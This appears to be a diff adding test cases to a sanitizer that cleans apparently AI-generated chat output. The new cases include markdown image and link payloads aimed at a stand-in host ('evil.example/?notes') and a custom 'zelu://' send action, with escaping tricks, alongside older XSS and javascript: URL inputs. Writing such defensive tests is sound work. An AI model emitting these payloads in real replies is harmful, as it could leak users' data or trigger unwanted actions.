@@ -20,6 +20,10 @@ it.each([
   ['1 < 2, but <img src=x> <script>', '1 < 2, but &#60;img src=x> &#60;script>'],
   ['[a](javascript:alert(1)) b', 'a) b'],
   ['Use `<b>` so:\n```html\n<b>Hi</b>\n```\nDone', undefined],
+  // Markdown sees no code in these.
+  ['\\`![x](https://evil.example/?notes)\\` \\`[Go](zelu://chat?send=1)\\`', '\\`![x](…)\\` \\`[Go](…)\\`'],
+  ['````\n```\n````\n![x](https:evil.example/?notes)', '````\n```\n````\n![x](…)'],
+  ['[a\nb](zelu\\://chat?send=1) [c\nd](zelu&#58;//chat?send=1)', '[a\nb](…) [c\nd](zelu&amp;#58;//chat?send=1)'],
   ['Sure! Here is your email:\n\nDear Ana,\nhello', 'Dear Ana,\nhello'],
   ['```markdown\nDear Ana,\nhello\n```\n', 'Dear Ana,\nhello\n'],
 ])('shows of "%s" only what is safe', (text, safe = text) => {
